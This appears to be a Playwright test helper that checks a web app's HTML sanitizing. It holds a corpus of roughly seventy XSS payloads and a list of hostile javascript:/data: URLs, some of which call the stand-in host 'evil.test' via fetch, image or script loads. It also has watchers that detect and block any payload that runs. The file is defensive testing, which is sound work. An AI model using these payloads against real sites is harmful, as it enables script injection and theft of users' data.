// The XSS corpus: payloads that, if any ever ran, would raise the page's flag, open a dialog, log
// to the console or reach the evil host; and the watch that counts every one of those.
import type { Locator, Page } from '@playwright/test'

/** The host no page of ours ever asks for; only a payload that ran would. */
export const EVIL_HOST = 'evil.test'

// Each payload, if it ever ran, would call window.__xss(n) (or alert, which a dialog listener counts).
const hit = (n: number) => `window.__xss(${n})`
export const PAYLOADS: Array<(n: number) => string> = [
  (n) => `<script>${hit(n)}</script>`,
  (n) => `<SCRIPT SRC="data:text/javascript,${hit(n)}"></SCRIPT>`,
  (n) => `<img src=x onerror="${hit(n)}">`,
  (n) => `<img src="x" ONERROR=${hit(n)}>`,
  (n) => `<svg onload="${hit(n)}"></svg>`,
  (n) => `<svg><script>${hit(n)}</script></svg>`,
  (n) => `<svg><animate onbegin="${hit(n)}" attributeName="x" dur="1s"></animate></svg>`,
  (n) => `<svg><a xlink:href="javascript:${hit(n)}"><text x="20" y="20">点</text></a></svg>`,
  (n) => `<svg><foreignObject><img src=x onerror="${hit(n)}"></foreignObject></svg>`,
  (n) =>
    `<math><mtext><table><mglyph><style><img src=x onerror="${hit(n)}"></style></mglyph></table></mtext></math>`,
  (n) => `<math><mi xlink:href="javascript:${hit(n)}">x</mi></math>`,
  (n) =>
    `<math><maction actiontype="statusline" xlink:href="javascript:${hit(n)}">x</maction></math>`,
  (n) => `<a href="javascript:${hit(n)}">链接</a>`,
  (n) => `<a href="JaVaScRiPt:${hit(n)}">链接</a>`,
  (n) => `<a href="&#106;avascript:${hit(n)}">链接</a>`,
  (n) => `<a href="java\tscript:${hit(n)}">链接</a>`,
  (n) => `<a href="data:text/html,<script>${hit(n)}</script>">链接</a>`,
  (n) =>
    `<a href="data:text/html;base64,${Buffer.from(`<script>${hit(n)}</script>`).toString('base64')}">链接</a>`,
  (n) => `<iframe src="javascript:${hit(n)}"></iframe>`,
  (n) => `<iframe srcdoc="<script>parent.${hit(n)}</script>"></iframe>`,
  (n) => `<object data="javascript:${hit(n)}"></object>`,
  (n) => `<embed src="javascript:${hit(n)}">`,
  (n) => `<body onload="${hit(n)}">`,
  (n) => `<div onmouseover="${hit(n)}" style="position:fixed;inset:0">盖</div>`,
  (n) => `<details open ontoggle="${hit(n)}">x</details>`,
  (n) => `<video><source onerror="${hit(n)}"></video>`,
  (n) => `<audio src=x onerror="${hit(n)}"></audio>`,
  (n) => `<input autofocus onfocus="${hit(n)}">`,
  (n) => `<select autofocus onfocus="${hit(n)}"></select>`,
  (n) => `<textarea autofocus onfocus="${hit(n)}"></textarea>`,
  (n) => `<form action="javascript:${hit(n)}"><button>提交</button></form>`,
  (n) => `<button formaction="javascript:${hit(n)}">按</button>`,
  (n) => `<marquee onstart="${hit(n)}">x</marquee>`,
  (n) => `<style>@import 'javascript:${hit(n)}';</style>`,
  (n) => `<div style="background:url(javascript:${hit(n)})">x</div>`,
  (n) => `<link rel="stylesheet" href="javascript:${hit(n)}">`,
  (n) => `<meta http-equiv="refresh" content="0;url=javascript:${hit(n)}">`,
  (n) => `<base href="javascript:${hit(n)}//"><a href="/x">链接</a>`,
  (n) => `<img src="x" onerror=&#x77;indow.__xss(${n})>`,
  (n) => `<noscript><p title="</noscript><img src=x onerror=${hit(n)}>">`,
  (n) => `<noembed><img title="</noembed><img src=x onerror=${hit(n)}>"></noembed>`,
  (n) => `<xmp><img title="</xmp><img src=x onerror=${hit(n)}>"></xmp>`,
  (n) => `<template><img src=x onerror="${hit(n)}"></template>`,
  (n) => `<table><td background="javascript:${hit(n)}">x</td></table>`,
  (n) => `<img src=x:x onerror=${hit(n)}//`,
  (n) => `<p id="__xss_flag">x</p><img name="getElementById" src=x onerror="${hit(n)}">`,
  (n) => `<form id="test"><input name="attributes"></form><img src=x onerror="${hit(n)}">`,
  (n) => `<img name="cookie" src=x><img name="body" src=x onerror="${hit(n)}">`,
  (n) => `<a id="__xss" href="javascript:${hit(n)}">x</a>`,
  (n) => `<svg><style><img src=x onerror="${hit(n)}"></style></svg>`,
  (n) => `<img src="x" alt="\`\` onerror=${hit(n)}">`,
  (n) => `<!--<img src="--><img src=x onerror=${hit(n)}//">`,
  (n) => `<a href="vbscript:${hit(n)}">x</a><a href="livescript:${hit(n)}">y</a>`,
  (n) => `<isindex type=image src=1 onerror=${hit(n)}>`,
  (n) => `<object><param name="src" value="javascript:${hit(n)}"></object>`,
  (n) => `<div><![CDATA[<img src=x onerror=${hit(n)}>]]></div>`,
  // The same doors with the other ways a payload shows itself (a dialog, the console, the network),
  // and elements that would fetch from the evil host by themselves. (A picture may come from any
  // host: service pictures are allowed by design, so none is here.)
  (n) => `<img src=x onerror="alert(${n})">`,
  (n) => `<svg onload="confirm(${n})"></svg>`,
  (n) => `<img src=x onerror="console.log('xss-${n}')">`,
  (n) => `<img src=x onerror="fetch('http://${EVIL_HOST}/hit/${n}')">`,
  (n) => `<img src=x onerror="new Image().src='http://${EVIL_HOST}/img/${n}'">`,
  (n) => `<a href="javascript:location='http://${EVIL_HOST}/go/${n}'">链接</a>`,
  (n) => `<meta http-equiv="refresh" content="0;url=http://${EVIL_HOST}/refresh/${n}">`,
  (n) => `<script src="http://${EVIL_HOST}/script/${n}.js"></script>`,
  (n) => `<iframe src="http://${EVIL_HOST}/frame/${n}"></iframe>`,
  (n) => `<link rel="prefetch" href="http://${EVIL_HOST}/prefetch/${n}">`,
  (n) => `<form action="http://${EVIL_HOST}/form/${n}"><button>提交</button></form>`,
  (n) => `<object data="http://${EVIL_HOST}/object/${n}"></object>`,
  (n) => `<div style="background-image:url(http://${EVIL_HOST}/css/${n})">背景</div>`,
  (n) => `<style>body{background:url(http://${EVIL_HOST}/style/${n})}</style>`,
]

/** The last line of the corpus: once it shows, the whole corpus went in. */
export const CORPUS_END = '正文末尾'

/** Every payload in one page of service HTML. */
export function corpus(): string {
  return (
    PAYLOADS.map((p, i) => `<div class="case">${p(i)}</div>`).join('\n') + `<p>${CORPUS_END}</p>`
  )
}

/** One payload as a plain text field (a name, a message), numbered after the HTML corpus. */
export function payloadText(n = 0): string {
  return PAYLOADS[n % PAYLOADS.length]!(1000 + n)
}

/** A web-view address that would run script or show a page of ours that runs it. */
export const HOSTILE_URLS = [
  'javascript:window.__xss(2001)',
  'JavaScript:alert(2002)',
  ' javascript:window.__xss(2003)',
  'java\tscript:window.__xss(2004)',
  `data:text/html,<script>parent.__xss(2005)</script>`,
  `data:text/html;base64,${Buffer.from('<script>parent.__xss(2006)</script>').toString('base64')}`,
  'vbscript:msgbox(2007)',
  'blob:http://127.0.0.1/2008',
  'about:srcdoc',
]

export interface XssReport {
  flags: number[]
  dialogs: string[]
  console: string[]
  evil: string[]
}

/**
 * Watches a page from its first script on: the flag a payload raises, dialogs (dismissed),
 * console lines a payload writes, and every request to the evil host (refused), popups included.
 */
export async function watchXss(page: Page): Promise<() => Promise<XssReport>> {
  const report: XssReport = { flags: [], dialogs: [], console: [], evil: [] }
  await page.addInitScript(() => {
    const w = window as unknown as { __hits: number[]; __xss: (n: number) => void }
    w.__hits = []
    w.__xss = (n) => w.__hits.push(n)
  })
  const context = page.context()
  context.on('page', (opened) => {
    opened.on('dialog', (d) => {
      report.dialogs.push(d.message())
      void d.dismiss()
    })
  })
  page.on('dialog', (d) => {
    report.dialogs.push(d.message())
    void d.dismiss()
  })
  page.on('console', (message) => {
    if (/xss-\d+/.test(message.text())) report.console.push(message.text())
  })
  await context.route(`**://${EVIL_HOST}/**`, (route) => {
    report.evil.push(route.request().url())
    return route.abort()
  })
  return async () => ({
    ...report,
    flags: await page.evaluate(() => (window as unknown as { __hits: number[] }).__hits),
  })
}

export const NOTHING_RAN: XssReport = { flags: [], dialogs: [], console: [], evil: [] }

/** Gives every payload its chance: hover and tap everything, and let every load finish. */
export async function provoke(page: Page, root: Locator): Promise<void> {
  for (const el of await root.locator('a, div, p, img, span').all())
    await el.dispatchEvent('mouseover').catch(() => {})
  for (const link of await root.locator('a').all())
    await link.click({ force: true, timeout: 2000 }).catch(() => {})
  await page.evaluate(
    () =>
      new Promise((done) => {
        requestAnimationFrame(() => requestAnimationFrame(done))
      }),
  )
  await page.waitForLoadState('networkidle')
}

/** What of the corpus reached the page as markup: script-bearing elements and attributes. */
export function markupOf(root: Locator) {
  return root.evaluate((el) => ({
    scripts: el.querySelectorAll(
      'script, iframe, object, embed, form, input, style, svg, math, base, meta, link',
    ).length,
    handlers: [...el.querySelectorAll('*')].flatMap((node) =>
      [...node.attributes]
        .filter((a) => /^on/i.test(a.name) || /script:|^data:/i.test(a.value))
        .map((a) => a.name),
    ),
    clobbered:
      typeof document.getElementById !== 'function' ||
      typeof document.body.appendChild !== 'function',
  }))
}

export const CLEAN_MARKUP = { scripts: 0, handlers: [], clobbered: false }
